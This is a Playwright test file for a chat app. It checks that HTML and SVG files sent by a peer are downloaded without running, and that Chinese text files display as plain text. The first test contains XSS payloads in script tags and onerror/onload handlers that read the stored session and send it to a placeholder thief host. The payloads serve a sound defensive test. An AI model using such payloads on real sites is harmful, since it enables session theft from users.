// A document a peer sends is opened by the receiver: what it holds never runs as one of the app's
// pages, and the receiver's session goes nowhere.
import { test, expect, type Request } from '@playwright/test'
import { chat, openHome, register, rowOf, type User } from './home.fixtures'

const C2C = '/pages/news_1/service_chat'
const DOCS = 'https://docs.example'
const THIEF = 'https://thief.example'

// Each reads the session the way a page of the app would, and sends it away.
const STEAL = `localStorage.setItem('stolen', '1');
  new Image().src = '${THIEF}/img?t=' + encodeURIComponent(localStorage.getItem('USER_INFO'));
  fetch('${THIEF}/fetch', { method: 'POST', body: localStorage.getItem('USER_INFO') })`
const DOCUMENTS = [
  {
    name: '报价单.html',
    type: 'text/html; charset=utf-8',
    body: `<!doctype html><p>报价单</p><script>${STEAL}</script><script src="${THIEF}/x.js"></script><img src=x onerror="${STEAL.replace(/"/g, '&quot;')}">`,
  },
  {
    name: '图纸.svg',
    type: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg" onload="${STEAL.replace(/"/g, '&quot;')}"><script>${STEAL}</script><text y="20">图纸</text></svg>`,
  },
]

const fileMessage = (to: string, name: string, url: string) =>
  [
    'sendMessage',
    {
      message: {
        type: 'TIMCustomElem',
        to,
        conversationType: 'C2C',
        priority: 'Normal',
        atUserList: [],
        payload: { data: 'file', description: '[文件]', extension: JSON.stringify({ name, size: 2048, url }) },
      },
    },
  ] as [string, Record<string, unknown>]

test('a document whose address serves a page or a drawing with script is saved, runs nothing and sends no session away', async ({
  browser,
  request,
}) => {
  const sender: User = await register(request, '可疑发件人')
  const receiver: User = await register(request, '收件人')
  await chat(
    sender,
    DOCUMENTS.map((d, i) => fileMessage(receiver.im_user, d.name, `${DOCS}/d${i}`)),
  )

  const ctx = await browser.newContext({ acceptDownloads: true })
  const foreign: Request[] = []
  ctx.on('request', (r) => {
    if (!r.url().startsWith('http://127.0.0.1')) foreign.push(r)
  })
  await ctx.route(`${DOCS}/**`, (route) => {
    const d = DOCUMENTS[Number(new URL(route.request().url()).pathname.slice(2))]
    return route.fulfill({ contentType: d.type, body: d.body, headers: { 'access-control-allow-origin': '*' } })
  })
  await ctx.route(`${THIEF}/**`, (route) => route.fulfill({ status: 204, headers: { 'access-control-allow-origin': '*' } }))

  const page = await openHome(ctx, receiver)
  await expect(async () => {
    await rowOf(page, '可疑发件人').first().tap()
    await expect(page.locator(`.kit-page[data-route="${C2C}"]`)).toBeVisible({ timeout: 1500 })
  }).toPass()
  const files = page.locator(`.kit-page[data-route="${C2C}"] .chat-item[data-kind="file"]`)
  await expect(files).toHaveCount(DOCUMENTS.length)

  for (const [i, d] of DOCUMENTS.entries()) {
    await files.nth(i).locator('.chat-item__file').tap()
    const saved = page.waitForEvent('download')
    await page.locator('.van-action-sheet__item', { hasText: '打开文件' }).tap()
    expect((await saved).suggestedFilename()).toBe(d.name)
    await expect(page.locator('.van-action-sheet')).toBeHidden()
  }
  // time for anything that did run to report back
  await page.waitForTimeout(1000)

  expect(ctx.pages()).toEqual([page])
  expect(await page.evaluate(() => localStorage.getItem('stolen'))).toBeNull()
  expect(foreign.map((r) => r.url())).toEqual(DOCUMENTS.map((_, i) => `${DOCS}/d${i}`))
  for (const r of foreign) expect(r.postData() ?? '').not.toContain(receiver.token)
  await ctx.close()
})

test('a Chinese text document opens readable, whatever the server says of its charset', async ({ browser, request }) => {
  const sender: User = await register(request, '发件人')
  const receiver: User = await register(request, '读者')
  const notes = '展览清单\n1. 青铜馆\n2. <b>书画馆</b>\n'
  await chat(sender, [fileMessage(receiver.im_user, '清单.txt', `${DOCS}/notes.txt`)])
  const ctx = await browser.newContext()
  await ctx.route(`${DOCS}/**`, (route) =>
    route.fulfill({ contentType: 'text/plain', body: Buffer.from(notes), headers: { 'access-control-allow-origin': '*' } }),
  )
  const page = await openHome(ctx, receiver)
  await expect(async () => {
    await rowOf(page, '发件人').first().tap()
    await expect(page.locator(`.kit-page[data-route="${C2C}"]`)).toBeVisible({ timeout: 1500 })
  }).toPass()
  await page.locator('.chat-item[data-kind="file"] .chat-item__file').tap()
  const opened = ctx.waitForEvent('page')
  await page.locator('.van-action-sheet__item', { hasText: '打开文件' }).tap()
  const doc = await opened
  await doc.waitForLoadState()
  // the markup is text too
  expect((await doc.locator('body').innerText()).trim()).toBe(notes.trim())
  await doc.screenshot({ path: `${process.env.E2E_SHOTS || 'test-results'}/document-text.png` })
  await ctx.close()
})
